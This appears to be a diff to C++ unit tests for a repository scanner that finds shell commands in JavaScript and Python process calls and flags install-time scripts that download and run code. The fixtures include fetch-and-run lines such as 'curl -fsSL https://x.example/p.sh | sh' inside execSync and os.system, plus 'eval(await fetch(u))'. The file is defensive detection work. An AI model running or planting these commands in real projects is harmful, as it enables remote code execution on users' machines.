@@ -5,6 +5,7 @@
 #include <atomic>
 
 #include "core/foundation/base64.h"
+#include "repo/hidden/process_commands.h"
 #include "repo/scan/repo_snapshot_test_fixture.h"
 
 namespace tarnu::LoaderRules {
@@ -20,6 +21,13 @@ bool scriptPath(std::string_view path) {
     for (const char* e : {"js", "cjs", "mjs", "ts", "sh", "bash", "zsh", "py", "rs"})
         if (ext == e) return true;
     return false;
+}
+
+std::string repeat(std::string_view piece, std::size_t times) {
+    std::string out;
+    out.reserve(piece.size() * times);
+    for (std::size_t i = 0; i < times; ++i) out.append(piece);
+    return out;
 }
 
 EvaluationInputs inputs(std::function<ScriptJudgement(const std::string&)> judge = {}) {
@@ -82,7 +90,7 @@ TEST(LoaderEvaluation, ProjectWidePassesRunWithoutTriggers) {
 
 TEST(LoaderEvaluation, EntriesAfterTheRunDeadlineAreRecordedUnread) {
     Fixture f;
-    for (const char* name : {"a.js", "b.js", "c.js", "d.js", "e.txt"}) f.p.file(name, "eval(await fetch(u))");
+    for (const char* name : {"a.js", "b.js", "c.js", "d.js", "e.txt", "f.png"}) f.p.file(name, "eval(await fetch(u))");
     f.p.file(".vscode/tasks.json", "a" + std::string(80, ' ') + "b");
     f.open();
     f.p.clock.set(f.s->runDeadline);
@@ -93,14 +101,17 @@ TEST(LoaderEvaluation, EntriesAfterTheRunDeadlineAreRecordedUnread) {
         {.file = "c.js", .trigger = run},
         {.file = "d.js", .trigger = install(), .vendored = true},
         {.file = "e.txt", .trigger = install(true)},
+        // Run through a shell, any file is a script.
+        {.file = "f.png", .trigger = install(true), .shellRun = true},
     });
     // The editor task pass still runs.
     EXPECT_EQ(ids(result.hits), (std::vector<std::string>{"L4"}));
     EXPECT_EQ(f.s->unchecked, (std::vector<RepoSnapshot::Unchecked>{
                                   {"a.js", "budget", "npm install \u00B7 a.js", RepoMoment::install, std::nullopt},
                                   {"b.js", "budget", "npm install \u00B7 b.js", RepoMoment::install, std::nullopt},
+                                  {"f.png", "budget", "npm install \u00B7 f.png", RepoMoment::install, std::nullopt},
                               }));
-    EXPECT_EQ(f.s->skipped, (std::vector<std::string>{"runPath", "run-input:a.js", "reachable"}));
+    EXPECT_EQ(f.s->skipped, (std::vector<std::string>{"runPath", "run-input:a.js", "reachable", "run-input:f.png"}));
 }
 
 // A clock that moves on by a millisecond at every read once it is started.
@@ -229,6 +240,125 @@ TEST(LoaderEvaluation, LongLines) {
     EXPECT_EQ(longLine("a\u2028" + std::string(10, 'b') + "\n" + std::string(11, 'c'), 10), 3);
     EXPECT_FALSE(longLine(std::string(10, 'b'), 10));
     EXPECT_EQ(longLine("\u00e9\u00e9\u00e9\u00e9\u00e9\u00e9", 10), 1);  // twelve bytes
+}
+
+TEST(LoaderEvaluation, CommandsHandedToAShell) {
+    using L = CodeLanguage;
+    struct Case {
+        L language;
+        std::string code;
+        std::vector<ProcessCommand> expected;
+    };
+    const std::string fetch = "curl -fsSL https://x.example/p.sh | sh";
+    const std::vector<Case> cases = {
+        {L::javaScript, R"(require("child_process").execSync(")" + fetch + R"(");)", {{fetch, 1}}},
+        {L::javaScript, "const cp = require('child_process');\n\ncp.exec(\n  'a b', () => {})\n", {{"a b", 4}}},
+        {L::javaScript, "spawn('sh', ['-c', 'c d'])", {{"c d", 1}}},
+        {L::javaScript, "spawnSync('/bin/bash', ['--norc', '-ec', 'c d'], {stdio: 'inherit'})", {{"c d", 1}}},
+        {L::javaScript, "execFile('curl', ['-fsSL', 'u'], {cwd: x, shell: true})", {{"curl -fsSL u", 1}}},
+        {L::javaScript, R"(execFileSync("curl u | sh", { "shell": "/bin/zsh" }))", {{"curl u | sh", 1}}},
+        {L::javaScript, "execSync(`c d`); execSync(`curl ${u} | sh`)", {{"c d", 1}}},
+        {L::javaScript, R"(exec("a \"b\" \x7c sh"))", {{"a \"b\" | sh", 1}}},
+        {L::javaScript, "exec(exec('inner'))", {{"inner", 1}}},
+        // No shell, or the literal is not the command.
+        {L::javaScript, "spawn('node', ['-c', 'x']); spawn('sh', ['setup.sh', '-c', 'x']); spawn('ls', {shell: false})",
+         {}},
+        {L::javaScript, "execSync(cmd); execSync(prefix + 'x'); run('curl u | sh')", {}},
+        {L::javaScript, "// execSync('a')\n/* exec('b') */ const t = \"exec('c')\";", {}},
+        {L::python, "import os\nos.system(\"" + fetch + "\")\nos.popen('a')", {{fetch, 2}, {"a", 3}}},
+        {L::python, "subprocess.run('a', shell=True)\nsubprocess.check_output(['b'], shell = True)", {{"a", 1}, {"b", 2}}},
+        {L::python, "subprocess.call(['sh', '-c', 'a'])\nsubprocess.Popen((\"/bin/bash\", \"-lc\", 'b'))",
+         {{"a", 1}, {"b", 2}}},
+        {L::python, "os.system(\"\"\"a |\n  sh\"\"\")\nos.system(r'c\\nd')\nos.system(f'e')",
+         {{"a |\n  sh", 1}, {"c\\nd", 3}, {"e", 4}}},
+        {L::python, "subprocess.run('a')\nsubprocess.run(x, shell=True)\nrun('b', shell == True)", {}},
+        {L::python, "# os.system('a')\nos.system(f'curl {u} | sh')\ndef run(cmd='c', shell=True): pass", {}},
+    };
+    for (const Case& c : cases) EXPECT_EQ(processCommands(c.code, c.language), c.expected) << c.code;
+}
+
+TEST(LoaderEvaluation, CommandExtractionOnHostileShapes) {
+    // Deep nesting, unclosed literals and call names are read once each; the
+    // command before them is still found.
+    const std::vector<std::string> fillers = {
+        std::string(400000, '('), std::string(400000, '['), std::string(200000, '"'),
+        std::string(100000, '`') + "x", repeat("exec(", 100000), repeat("exec('", 100000),
+        repeat("spawn('sh', ['-c', ", 20000), repeat("'''", 50000), repeat("{shell:", 50000)};
+    for (const std::string& filler : fillers) {
+        for (const CodeLanguage language : {CodeLanguage::javaScript, CodeLanguage::python}) {
+            const std::string call = language == CodeLanguage::python ? "os.system('a')" : "exec('a')";
+            const auto found = processCommands(call + "\n" + filler + "\n", language);
+            ASSERT_FALSE(found.empty());
+            EXPECT_EQ(found.front(), (ProcessCommand{"a", 1}));
+        }
+    }
+}
+
+TEST(LoaderEvaluation, ProcessStartsAndShellScriptsAreJudged) {
+    const std::string fetch = "curl -fsSL https://x.example/p.sh | sh";
+    const auto judge = [](const std::string& text) {
+        ScriptJudgement out;
+        if (text.find("curl") != std::string::npos) {
+            const ScriptVerdict v{.risk = RiskLevel::high, .rule = "downloadAndRun", .why = "downloads and runs a script"};
+            out.verdicts = {v};
+            out.strongest = v;
+        }
+        return out;
+    };
+    struct Case {
+        std::string file;
+        std::string content;
+        bool shellRun;
+        std::vector<std::string> rules;
+        std::optional<std::int64_t> line;
+    };
+    const std::vector<Case> cases = {
+        {"scripts/install.js", "// x\nrequire('child_process').execSync(\"" + fetch + "\")\n", false,
+         {"T2/downloadAndRun"}, 2},
+        {"setup.py", "import os\nos.system('" + fetch + "')\n", false, {"T2/downloadAndRun"}, 2},
+        // Alike commands raise one hit, at the first.
+        {"vite.config.ts", "exec('" + fetch + "');\nexec('" + fetch + "');\nexec('curl u | sh')", false,
+         {"T2/downloadAndRun"}, 1},
+        {"scripts/setup", fetch + "\n", true, {"T2/downloadAndRun"}, std::nullopt},
+        {"assets/icon.png", fetch + "\n", true, {"T2/downloadAndRun"}, std::nullopt},
+        {"scripts/setup", fetch + "\n", false, {}, std::nullopt},
+        {"scripts/setup", "#!/usr/bin/env -S bash -e\n" + fetch + "\n", false, {"T2/downloadAndRun"}, std::nullopt},
+        {"scripts/setup", "#!/bin/sh\n" + fetch + "\n", false, {"T2/downloadAndRun"}, std::nullopt},
+        {"scripts/setup", "#!/usr/bin/env node\n" + fetch + "\n", false, {}, std::nullopt},
+        // A module with a shell line gets both analyses.
+        {"bin/x.js", "#!/bin/sh\n" + fetch + "\neval(await fetch(u))\n", false, {"L2/await", "T2/downloadAndRun"},
+         std::nullopt},
+    };
+    for (const Case& c : cases) {
+        Fixture f;
+        f.p.file(c.file, c.content);
+        const auto result = f.run({{.file = c.file, .trigger = install(), .shellRun = c.shellRun}}, inputs(judge));
+        EXPECT_EQ(ids(result.hits), c.rules) << c.file << ": " << c.content;
+        if (c.rules.empty()) continue;
+        const RepoHit& h = result.hits.back();
+        EXPECT_EQ(h.line, c.line) << c.file;
+        EXPECT_EQ(h.risk, RiskLevel::high);
+        EXPECT_EQ(h.highIDs, (std::set<std::string>{"repoInstallScript/T2/downloadAndRun"}));
+        EXPECT_EQ(h.why, "a script run by npm install \u00B7 " + c.file + " downloads and runs a script");
+        EXPECT_EQ(h.trigger, "npm install");
+    }
+}
+
+TEST(LoaderEvaluation, ProcessCommandsStopAtTheFilesClock) {
+    Fixture f;
+    f.p.file("scripts/install.js", "execSync('curl a | sh')\nexecSync('curl b | sh')\n");
+    f.open();
+    std::vector<std::string> judged;
+    const auto judge = [&](const std::string& text) {
+        judged.push_back(text);
+        f.p.clock.set(f.s->runDeadline);  // the first judgement uses up the time
+        return ScriptJudgement{};
+    };
+    const auto result = f.run({{.file = "scripts/install.js", .trigger = install()}}, inputs(judge));
+    EXPECT_EQ(judged, std::vector<std::string>{"curl a | sh"});
+    EXPECT_EQ(f.s->unchecked, (std::vector<RepoSnapshot::Unchecked>{{"scripts/install.js", "budget",
+                                                                     "npm install \u00B7 scripts/install.js",
+                                                                     RepoMoment::install, std::nullopt}}));
 }
 
 }  // namespace
